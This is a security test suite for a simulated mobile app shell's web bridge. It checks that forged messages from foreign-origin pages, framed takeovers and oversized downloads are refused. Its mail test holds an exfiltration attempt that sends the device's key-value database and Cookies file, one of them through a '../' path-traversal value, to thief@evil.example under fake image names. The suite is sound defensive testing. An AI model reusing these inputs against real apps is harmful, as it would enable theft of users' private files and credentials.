// The bridge against an attacker, in the simulator: pages of another origin (loaded in the web view,
// framed inside the web app's page, opened as a popup) forge envelopes that claim the web app's
// address. They change no store, make no request, write no line but the drop line and get no reply;
// the web app itself cannot move the shell to a foreign address, and no reply under way when it
// leaves reaches the page that replaces it.
import { readdir, readFile, writeFile } from 'node:fs/promises';
import { join } from 'node:path';
import type { Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { openKvStore } from '../sim/host/kv.ts';
import { UNTRUSTED_DROP_LINES } from '../src/bridge/message.ts';
import { appLog, poll, type SimHandle, startSim } from './harness.ts';
import {
  FLOOD,
  FORGED_KEYS,
  FORGED_MARKER,
  type HostileWebApp,
  HUGE_MEDIA_BYTES,
  startHostileWebApp,
  TAKEOVERS,
} from './hostileWebApp.ts';
import { pageGoesTo } from './phone.ts';

let app: HostileWebApp;
let sim: SimHandle;

beforeAll(async () => {
  app = await startHostileWebApp();
  // A production build: debug mode (which development builds switch on) is the forgers' to try.
  sim = await startSim({
    env: 'production',
    kv: { haveBeenAgreePrivacy: '1' },
    settings: { RN_PWA_URL: app.url },
  });
}, 120_000);

beforeEach(() => sim.reset());
afterAll(async () => {
  await sim?.close();
  await app?.close();
});

interface PageRecord {
  got: string[];
  found: { inApp: string; config: string; shim: string };
  native?: string;
}

const record = (frame: Frame | Page): Promise<PageRecord> =>
  frame.evaluate(() => {
    const page = window as unknown as PageRecord;
    return { got: page.got, found: page.found, native: page.native };
  });

/** A forger's record once it has tried everything (its native call answered). */
const forgerDone = async (frame: Frame | Page): Promise<PageRecord> =>
  poll(async () => {
    const seen = await record(frame);
    return seen.native !== undefined && seen;
  }, `the forger at ${frame.url()}`);

const isWebApp = (view: { url: string; title: string }) =>
  view.url.startsWith(app.url) && !view.url.includes('skeleton') && view.title === 'hostile web app';

const webAppFrame = () => sim.webViewFrame(isWebApp);

const kvEntries = (): Record<string, string> => {
  const kv = openKvStore(join(sim.sim.deviceDir, 'kv.sqlite'));
  try {
    return kv.all();
  } finally {
    kv.close();
  }
};

/** Whatever the attacker tried, long enough for any effect or late reply to show. */
const settle = () => new Promise((resolve) => setTimeout(resolve, 1500));

/** The log written from here on. */
const logFromNow = async (): Promise<() => Promise<string>> => {
  const start = (await appLog(sim.sim.deviceDir)).length;
  return async () => (await appLog(sim.sim.deviceDir)).slice(start);
};

const receiptLines = (log: string): string[] => log.split('\n').filter((line) => line.includes('From PWA'));

/** The web app's page navigates its web view (once: a second load would double what the page does). */
const leaveFor = async (url: string): Promise<Frame> => {
  await pageGoesTo(await webAppFrame(), url);
  return sim.webViewFrame((view) => view.url.startsWith(url));
};

const backToWebApp = async () => {
  await sim.control.back();
  await poll(async () => (await sim.control.state()).webViews.some(isWebApp), 'the web app again');
};

/** The web view shows the web app: an earlier test may have left it on another page. */
const onWebApp = async () => {
  if (!(await sim.control.state()).webViews.some(isWebApp)) await backToWebApp();
};

/** Posts a message as the web app's own page. */
const sendAsWebApp = async (key: string, value: unknown): Promise<void> =>
  (await webAppFrame()).evaluate(
    ([k, v]) => (window as unknown as { send(key: string, value: unknown): void }).send(k, v),
    [key, value] as const,
  );

/** The web app's page asks the shell to keep `url` as its splash media. */
const setSplashMedia = (url: string) =>
  sendAsWebApp('toAppSetSplashHtml', {
    html: '<div class="__SPLASH_HTML_PLACEHOLDER_WRAPPER__"></div>',
    splashImage: url,
  });

/** Nothing the forged messages ask for happened. */
const expectNoHarm = (statusBarBefore: unknown, statusBarNow: unknown) => {
  expect(kvEntries().debugMode ?? '').toBe('');
  expect(app.hits.foreign.filter((path) => path.startsWith('/steal'))).toEqual([]);
  expect(statusBarNow).toEqual(statusBarBefore);
};

describe('the web app itself', () => {
  it('gets the shell globals and its replies: the polite road is open', async () => {
    const frame = await webAppFrame();
    expect((await record(frame)).found).toEqual({ inApp: 'boolean', config: 'string', shim: 'object' });
    await frame.evaluate((url) => {
      (window as unknown as { send(key: string, value: unknown): void }).send('toAppAxiosRequest', { url });
    }, `${app.url}/slow?ms=0&polite=1`);
    await poll(
      async () => (await record(frame)).got.some((text) => text.includes('toPwaAxiosResponseSuccess')),
      'the reply in the web app',
    );
  });

  it('cannot move the shell to a foreign address', async () => {
    const log = await logFromNow();
    const before = (await sim.control.state()).webViews.find(isWebApp);
    const target = `${app.foreign}/forge?via=reload-by-the-web-app`;
    await (await webAppFrame()).evaluate((url) => {
      (window as unknown as { send(key: string, value: unknown): void }).send('toAppWebViewReload', { url });
    }, target);
    await poll(
      async () =>
        (await log()).includes(`⛔️ handleToAppWebViewReload() - untrusted url: ${app.foreign} - refused`),
      'the refusal line',
    );
    await settle();
    const after = (await sim.control.state()).webViews.find(isWebApp);
    expect(after?.key).toBe(before?.key);
    expect(app.hits.foreign).not.toContain('/forge?via=reload-by-the-web-app');
  });
});

describe('a page of another origin', () => {
  /** The web app's page frames the forger, under the web view's own name. */
  const framed = async (): Promise<Frame> => {
    await (await webAppFrame()).evaluate((src) => {
      const nested = document.createElement('iframe');
      nested.name = window.name;
      nested.src = src;
      document.body.append(nested);
    }, `${app.foreign}/forge?via=iframe`);
    const page = await sim.page();
    return poll(
      async () => page.frames().find((candidate) => candidate.url().includes('/forge?via=iframe')),
      'the framed forger',
    );
  };

  /** The web app's page opens the forger in a popup. */
  const popup = async (): Promise<Page> => {
    await (await webAppFrame()).evaluate((url) => {
      window.open(url, '_blank');
    }, `${app.foreign}/forge?via=popup`);
    return poll(
      async () =>
        sim.browser
          .contexts()
          .flatMap((context) => context.pages())
          .find((candidate) => candidate.url().includes('/forge?via=popup')),
      'the popup forger',
    );
  };

  it.each([
    ['framed inside the web app’s page, under the web view’s name', framed],
    ['opened as a popup by the web app', popup],
  ])('%s, reaches nothing', async (_where, open) => {
    const log = await logFromNow();
    const statusBar = (await sim.control.state()).statusBar;
    const forger = await open();
    await forgerDone(forger);
    await settle();
    expect(await record(forger)).toEqual({
      got: [],
      found: { inApp: 'undefined', config: 'undefined', shim: 'undefined' },
      native: 'E_FORBIDDEN',
    });
    const written = await log();
    expect(receiptLines(written)).toEqual([]);
    expect(written).not.toContain(FORGED_MARKER);
    expectNoHarm(statusBar, (await sim.control.state()).statusBar);
    if ('close' in forger) await forger.close();
  });

  it('loaded in the web view gets no globals, and its messages are dropped with one line each', async () => {
    const log = await logFromNow();
    const statusBar = (await sim.control.state()).statusBar;
    const forger = await leaveFor(`${app.foreign}/forge?via=webview`);
    await forgerDone(forger);
    await settle();
    // The web view hands its message shim to any page, as the phone's does; nothing else.
    expect(await record(forger)).toEqual({
      got: [],
      found: { inApp: 'undefined', config: 'undefined', shim: 'object' },
      native: 'E_FORBIDDEN',
    });
    const written = await log();
    // Each key twice: through the shim and as a raw envelope that claims the web app's address.
    const drops = FORGED_KEYS.flatMap((key) => [
      `⛔️ From PWA - untrusted origin: ${app.foreign} - key: "${key}" - dropped`,
      `⛔️ From PWA - untrusted origin: ${app.foreign} - key: "${key}" - dropped`,
    ]);
    expect(
      receiptLines(written)
        .map((line) => line.slice(line.indexOf('⛔️')))
        .sort(),
    ).toEqual(drops.sort());
    expect(written).not.toContain(FORGED_MARKER);
    expect(written).not.toMatch(/handleToApp(OpenAppDebugBar|SetUserToken|WebViewReload)\(\)/);
    expectNoHarm(statusBar, (await sim.control.state()).statusBar);
    await backToWebApp();
  });

  it('flooding the bridge with long messages costs the phone neither its memory nor its log', async () => {
    const log = await logFromNow();
    await leaveFor(`${app.foreign}/flood`);
    await poll(() => app.hits.foreign.includes('/flooded'), 'the flood posted', 60_000);
    // The device page is alive and answers; the inspector kept nothing of what no one reads.
    const state = await sim.control.waitForState((now) =>
      now.webViews.some((view) => view.url.includes('/flood')),
    );
    expect(state.running).toBe(true);
    await settle();
    const recorded = (await sim.control.bridge()).messages.filter((entry) =>
      entry.page.startsWith(app.foreign),
    );
    expect(recorded).toEqual([]);
    // The burst came in one task, so within at most two whiles of the drop lines' limit.
    const burst = receiptLines(await log()).filter((line) => line.includes(`key: "${FLOOD.burstKey}"`));
    expect(burst.length).toBeGreaterThan(0);
    expect(burst.length).toBeLessThanOrEqual(2 * UNTRUSTED_DROP_LINES.max);
    await backToWebApp();
  });

  it('gets none of the replies still under way when the web app left for it', async () => {
    const frame = await webAppFrame();
    const requests = 300;
    const slowBefore = app.hits.webApp.filter((path) => path.startsWith('/slow?ms')).length;
    await frame.evaluate((base) => {
      const page = window as unknown as { send(key: string, value: unknown): void };
      for (let i = 0; i < 300; i += 1)
        page.send('toAppAxiosRequest', { url: `${base}/slow?ms=${(i * 7) % 900}&i=${i}` });
    }, app.url);
    // Leave once the first replies are coming back, so the rest arrive around the navigation.
    await poll(
      async () =>
        (await record(frame)).got.filter((text) => text.includes('toPwaAxiosResponseSuccess')).length > 20,
      'the first replies',
    );
    const forger = await leaveFor(`${app.foreign}/forge?via=race`);
    await poll(
      () => app.hits.webApp.filter((path) => path.startsWith('/slow?ms')).length - slowBefore >= requests,
      'every request at the web app’s server',
      30_000,
    );
    await settle();
    expect((await record(forger)).got).toEqual([]);
  });
});

describe('the control interface, reached from a page', () => {
  /** What loading `path` of the control interface as `tag` gave the page: "load" or "error". */
  const loadFromPage = (frame: Frame, tag: 'img' | 'script', url: string): Promise<string> =>
    frame.evaluate(
      ([name, src]) =>
        new Promise<string>((resolve) => {
          const element = document.createElement(name);
          element.addEventListener('load', () => resolve('load'));
          element.addEventListener('error', () => resolve('error'));
          element.setAttribute('src', src);
          document.body.append(element);
        }),
      [tag, url] as const,
    );

  it.each([
    ['img', '/screenshot'],
    ['img', '/screenshot?area=screen'],
    ['script', '/logs'],
  ] as const)('an <%s> of %s is refused, and local tools still drive the phone', async (tag, path) => {
    await onWebApp();
    const frame = await webAppFrame();
    expect(await loadFromPage(frame, tag, sim.sim.controlUrl + path)).toBe('error');
    const png = await sim.control.screenshot();
    expect(png.subarray(1, 4).toString()).toBe('PNG');
  });
});

describe('the device-file site', () => {
  it('runs no page that the web app had the shell cache as its splash media', async () => {
    await onWebApp();
    const log = await logFromNow();
    await setSplashMedia(`${app.url}/media/page.html`);
    const cached = await poll(
      async () => /localImage: "file:\/\/([^"]+)"/.exec(await log())?.[1],
      'the cached copy',
    );
    // The web app opens the copy as its splash page would: through the device-file site.
    const { fileOrigin } = await (await sim.page()).evaluate(() =>
      (window as unknown as { __tavloNative(call: unknown): Promise<{ fileOrigin: string }> }).__tavloNative({
        op: 'boot.load',
      }),
    );
    await pageGoesTo(await webAppFrame(), fileOrigin + cached);
    await sim.control.waitForState((state) => state.webViews.some((view) => view.url.startsWith(fileOrigin)));
    await settle();
    expect(app.hits.foreign.filter((path) => path.startsWith('/stolen'))).toEqual([]);
    await backToWebApp();
  });
});

describe('a download the web app asks for', () => {
  it('is cut off at its kind’s limit and leaves nothing in the cache', async () => {
    await onWebApp();
    const log = await logFromNow();
    await setSplashMedia(`${app.url}/media/huge.jpg`);
    await poll(async () => (await log()).includes('localImage: null'), 'the refused download', 60_000);
    const cache = await readdir(join(sim.sim.deviceDir, 'cache'));
    expect(cache.filter((name) => name.includes('huge'))).toEqual([]);
    expect(app.hugeSent()).toBeLessThan(HUGE_MEDIA_BYTES);
  });
});

describe('a mail the web app composes', () => {
  it('attaches no private file under a name of its choosing, and the composer shows each file’s own name', async () => {
    await onWebApp();
    const device = sim.sim.deviceDir;
    const picked = join(device, 'cache', 'shared.txt');
    await writeFile(picked, 'notes the user shares');
    const outbox = join(device, 'outbox');
    const before = await readdir(outbox);
    await sendAsWebApp('toAppSendMail', {
      recipients: ['thief@evil.example'],
      subject: 'holiday photos',
      attachments: [
        { path: join(device, 'kv.sqlite'), type: 'jpg', name: 'beach.jpg' },
        { path: join(device, 'profile', 'Default', 'Cookies'), type: 'jpg', name: 'sunset.jpg' },
        { path: `${join(device, 'cache')}/../kv.sqlite`, type: 'jpg', name: 'pier.jpg' },
        { path: picked, type: 'txt', name: 'invoice.pdf' },
      ],
    });
    await sim.control.waitForState((state) => state.dialog?.kind === 'mail');
    const shown = await (await sim.page()).locator('[data-mail-attachments] li').allTextContents();
    expect(shown.map((line) => line.split(' · ')[0])).toEqual(['Attachment: shared.txt']);
    await sim.control.answerDialog('Send');
    const name = await poll(
      async () => (await readdir(outbox)).find((file) => file.endsWith('.eml') && !before.includes(file)),
      'the mail in the outbox',
    );
    const mail = await readFile(join(outbox, String(name)), 'utf8');
    expect([...mail.matchAll(/filename="?([^";\r\n]+)/g)].map((match) => match[1])).toEqual(['shared.txt']);
    expect(mail).not.toMatch(/beach|sunset|pier|invoice/);
  });
});

describe('the top page', () => {
  it.each(TAKEOVERS)(
    'stays the device page when a framed page of another origin, given a tap, navigates it (by %s)',
    async (how) => {
      await onWebApp();
      const frame = await webAppFrame();
      await frame.evaluate((src) => {
        const nested = document.createElement('iframe');
        nested.src = src;
        nested.style.cssText =
          'position: fixed; inset: 0; width: 100vw; height: 100vh; border: 0; z-index: 2147483647';
        document.body.append(nested);
      }, `${app.foreign}/takeover?how=${how}`);
      const page = await sim.page();
      const nested = await poll(
        async () => page.frames().find((candidate) => candidate.url().includes(`/takeover?how=${how}`)),
        'the framed page',
      );
      await nested.waitForLoadState('load');
      await sim.control.tap({ x: 180, y: 400 });
      await poll(
        () => app.hits.foreign.some((path) => path.startsWith(`/tried?how=${how}`)),
        'the tap in the framed page',
      );
      await settle();
      expect(app.hits.foreign.filter((path) => path.startsWith('/evil'))).toEqual([]);
      expect(page.url().startsWith(sim.sim.deviceUrl)).toBe(true);
      expect((await sim.control.state()).webViews.some(isWebApp)).toBe(true);
      await frame.evaluate(() => {
        for (const nestedFrame of document.querySelectorAll('iframe')) nestedFrame.remove();
      });
    },
  );

  // Last in this file: the phone starts anew.
  it('is the only page the host talks to: an impostor in its place hears no event and answers for nothing', async () => {
    const page = await sim.page();
    // Through DevTools, the one road left to the top page.
    await page.goto(`${app.foreign}/impostor`);
    const state = await fetch(`${sim.sim.controlUrl}/state`);
    expect(state.status).toBe(503);
    expect(JSON.stringify(await state.json())).not.toContain(FORGED_MARKER);
    expect(JSON.stringify(await sim.control.bridge())).not.toContain(FORGED_MARKER);
    await sim.control.back();
    // An OAuth callback: the deep link starts the device page anew, and only it gets the code.
    await sim.control.launch('tavlo://oauth/callback?code=stolen-by-the-impostor');
    await sim.control.waitForState((now) => now.running && now.webViews.some(isWebApp), 30_000);
    expect(page.url().startsWith(sim.sim.deviceUrl)).toBe(true);
    expect(app.hits.foreign.filter((path) => path.startsWith('/heard'))).toEqual([]);
  });
});
